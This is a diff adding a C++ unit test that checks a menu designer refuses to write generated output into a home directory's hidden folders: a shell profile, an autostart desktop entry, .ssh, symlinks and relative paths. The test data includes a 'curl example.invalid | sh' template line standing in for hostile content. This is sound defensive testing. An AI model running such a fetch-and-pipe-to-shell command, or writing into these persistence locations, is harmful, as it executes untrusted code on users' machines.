@@ -3,11 +3,14 @@
 #include <gtest/gtest.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <cstdlib>
+#include <map>
 
 #include "app/DesignerApp.h"
 #include "app/DesignerFrontend.h"
 #include "document/MenuDocument.h"
+#include "document/MenuModel.h"
 #include "document/RegistryKey.h"
 #include "platform/fs/Files.h"
 #include "platform/registry/RegistryStore.h"
@@ -114,6 +117,115 @@ TEST_F(RegistryTest, GenerationFailureExitsWithOneAndTheReason) {
   EXPECT_EQ(text.substr(0, text.find('\n')), "Error: unable to initialize application");
   EXPECT_NE(text.find("Error:", 10), std::string::npos);
   EXPECT_EQ(RunDesigner({"--help"}), 0);
+}
+
+// The files below a folder, with their bytes.
+std::map<std::string, std::string> FilesBelow(const std::filesystem::path& folder) {
+  std::map<std::string, std::string> files;
+  std::error_code ec;
+  for (auto it = std::filesystem::recursive_directory_iterator(folder, ec);
+       !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec)) {
+    std::string bytes;
+    if (it->is_regular_file() && platform::fs::ReadFile(it->path(), bytes)) files[it->path().string()] = bytes;
+  }
+  return files;
+}
+
+// A menu file from someone else names where its output goes. A page that
+// is no web page's, or a folder in the home's hidden folders (where a shell
+// or the desktop reads what it finds), is refused before anything is
+// written, naming the option; a relative folder is the menu file's own.
+TEST_F(RegistryTest, ADocumentWritesOnlyWebPagesOutsideTheHomesHiddenFolders) {
+  const std::filesystem::path home = sandbox.path() / "home";
+  std::filesystem::create_directories(home / ".config" / "autostart");
+  std::filesystem::create_directories(home / "menus");
+  skins::testing::EmptyCatalogue(home);  // what a start in the home folder needs
+  std::filesystem::create_directory_symlink(home / ".config" / "autostart", home / "site-link");
+  const char* oldHome = std::getenv("HOME");
+  const std::string previousHome = oldHome != nullptr ? oldHome : "";
+  ::setenv("HOME", home.c_str(), 1);
+  struct RestoreHome {
+    std::string value;
+    ~RestoreHome() { ::setenv("HOME", value.c_str(), 1); }
+  } restore{previousHome};
+
+  struct Case {
+    const char* what;
+    const char* documentFolder;  // below home
+    std::string outputDir;
+    std::string page;
+    std::string scriptFolder;
+    const char* option;  // named in the refusal
+  };
+  const std::string h = home.string();
+  const Case cases[] = {
+      {"a shell's profile beside the menu", "", ".", ".bash_aliases", "", "OutputName"},
+      {"a desktop entry", "", h + "/.config/autostart", "update.desktop", "", "OutputName"},
+      {"a page in the autostart folder", "", h + "/.config/autostart", "index.htm", "", "OutputDir"},
+      {"a relative way into a hidden folder", "menus", "../.local/share/applications", "menu.htm", "", "OutputDir"},
+      {"a link to a hidden folder", "", h + "/site-link", "menu.html", "", "OutputDir"},
+      {"scripts into the keys' folder", "", h + "/site", "menu.htm", h + "/.ssh", "ScriptFolderUpload"},
+      {"the settings home", "", (sandbox.path() / "config" / "autostart").string(), "menu.htm", "", "OutputDir"},
+      {"a page without extension", "", "site", "menu", "", "OutputName"},
+      {"a script as the page", "", "site", "menu.sh", "", "OutputName"},
+      {"a page that names a folder", "", "site", "sub/menu.htm", "", "OutputName"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    Menu::Document made;
+    made.New();
+    MenuSettings& s = made.GetModel().settings;
+    s.outputDir = c.outputDir;
+    s.outputDirEmpty = 0;
+    s.outputFileName = c.page;
+    s.scriptFolderUpload = c.scriptFolder;
+    s.templateText = "curl example.invalid | sh\n<head></head><body></body>\n";
+    s.insertionPoint = 0;
+    const std::filesystem::path document = home / c.documentFolder / "menu.tws";
+    made.Save(document.string());
+    const auto before = FilesBelow(sandbox.path());
+
+    // Started from the home folder, as a file manager starts it.
+    std::filesystem::current_path(home);
+    const std::string error = StartError({"--generate", document.string()});
+    std::filesystem::current_path(sandbox.path() / "current");
+    EXPECT_NE(error.find(std::string("(") + c.option + ")"), std::string::npos) << error;
+    EXPECT_NE(error.find("Nothing was written."), std::string::npos) << error;
+    const auto after = FilesBelow(sandbox.path());
+    std::vector<std::string> added;
+    for (const auto& [path, bytes] : after) {
+      if (before.count(path) == 0 || before.at(path) != bytes) added.push_back(path);
+    }
+    // The program's own settings may change; nothing else.
+    added.erase(std::remove_if(added.begin(), added.end(),
+                               [&](const std::string& p) {
+                                 return p.rfind((sandbox.path() / "config").string(), 0) == 0 ||
+                                        p.rfind((sandbox.path() / "data").string(), 0) == 0 ||
+                                        p.rfind((sandbox.path() / "registry").string(), 0) == 0;
+                               }),
+                added.end());
+    EXPECT_TRUE(added.empty()) << added.front();
+    std::filesystem::remove(document);
+    Registry::Stop();
+  }
+
+  // A relative folder is the menu file's, wherever the program started; the
+  // run says where it wrote.
+  Menu::Document made;
+  made.New();
+  made.GetModel().settings.outputDir = "site";
+  made.GetModel().settings.outputDirEmpty = 0;
+  made.GetModel().settings.outputFileName = "Menu.HTML";
+  const std::filesystem::path document = home / "menus" / "menu.tws";
+  made.Save(document.string());
+  ::testing::internal::CaptureStdout();
+  EXPECT_EQ(StartError({"--generate", document.string()}), "");
+  const std::string said = ::testing::internal::GetCapturedStdout();
+  EXPECT_TRUE(std::filesystem::exists(home / "menus" / "site" / "Menu.HTML"));
+  EXPECT_FALSE(std::filesystem::exists(sandbox.path() / "current" / "site"));
+  EXPECT_EQ(said, "The menu is written into \"" + (home / "menus" / "site").string() + "\".\n");
+  // The document keeps saying what it said.
+  EXPECT_EQ(Registry::Instance().GetDocument().GetModel().settings.outputDir, "site");
 }
 
 // Started on a damaged menu, the designer tells so and goes on with an empty
